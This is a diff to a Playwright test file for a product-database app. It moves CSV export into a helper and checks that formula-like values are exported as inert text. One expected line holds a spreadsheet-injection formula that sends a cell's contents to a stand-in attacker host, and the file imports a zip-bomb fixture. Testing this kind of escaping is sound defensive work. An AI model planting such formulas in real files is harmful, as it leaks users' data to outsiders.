@@ -3,7 +3,7 @@
 // database; the CSV export, the products deleted on the products screen and
 // the exported file imported again give back the same database.
 import { execFileSync } from 'node:child_process';
-import { existsSync, readFileSync } from 'node:fs';
+import { existsSync, readFileSync, rmSync } from 'node:fs';
 import path from 'node:path';
 import { expect, test, type Page } from '@playwright/test';
 import { xlsxBomb } from '../testing/zip-bomb.js';
@@ -34,6 +34,20 @@ async function chooseSheet(page: Page, file: { name: string; buffer: Buffer } | 
   const chooser = await choosing;
   expect(await chooser.element().getAttribute('accept')).toBe('.xlsx,.csv,.txt');
   await chooser.setFiles(typeof file === 'string' ? file : { ...file, mimeType: 'text/csv' });
+}
+
+/**
+ * Exports the database and answers the file. Tests of this file share one
+ * window and one save folder: an earlier export is taken away first, so the
+ * file found is this export's own.
+ */
+async function exportCsv(page: Page): Promise<string> {
+  const names = ['product-database.csv', 'base-de-produits.csv'].map((n) => path.join(saveDir, n));
+  for (const n of names) rmSync(n, { force: true });
+  await page.locator('#expCsv').click();
+  await expect.poll(() => names.some(existsSync), { timeout: 30_000 }).toBe(true);
+  // The window's download takes its name only once it is complete.
+  return names.find(existsSync)!;
 }
 
 test('CSV in through the mapper, exported, products deleted, the export imported: the same database', async () => {
@@ -70,10 +84,8 @@ test('CSV in through the mapper, exported, products deleted, the export imported
   ]);
 
   // Export the whole database.
-  await page.locator('#expCsv').click();
-  const names = ['product-database.csv', 'base-de-produits.csv'].map((n) => path.join(saveDir, n));
-  await expect.poll(() => names.some(existsSync)).toBe(true);
-  const exported = readFileSync(names.find(existsSync)!, 'utf8');
+  const file = await exportCsv(page);
+  const exported = readFileSync(file, 'utf8');
   expect(exported.startsWith('\ufeff')).toBe(true);
 
   // Delete every product on the products screen.
@@ -85,7 +97,7 @@ test('CSV in through the mapper, exported, products deleted, the export imported
 
   // Import the export: every column is guessed, nothing to create.
   await page.locator('[data-tab="db"]').click();
-  await chooseSheet(page, names.find(existsSync)!);
+  await chooseSheet(page, file);
   await expect(mapper.locator('#mapNew')).toBeHidden();
   await mapper.locator('#mapGo').click();
   await expect(mapper).toHaveCount(0);
@@ -118,10 +130,7 @@ test('values that look like formulas are exported as text: LibreOffice runs none
     { [nameField]: '+1 514 555 0199', [priceField]: '-1+2', [skuField]: '=déjà marqué' },
   ]);
 
-  await page.locator('#expCsv').click();
-  const names = ['product-database.csv', 'base-de-produits.csv'].map((n) => path.join(saveDir, n));
-  await expect.poll(() => names.some(existsSync)).toBe(true);
-  const file = names.find(existsSync)!;
+  const file = await exportCsv(page);
   const lines = readFileSync(file, 'utf8').split('\r\n');
   expect(lines).toContain(`"'=HYPERLINK(""http://evil.example/?""&A1;""Prix"")";-2,50;'@SUM(A1:A9)`);
   expect(lines).toContain("'+1 514 555 0199;'-1+2;'=déjà marqué");
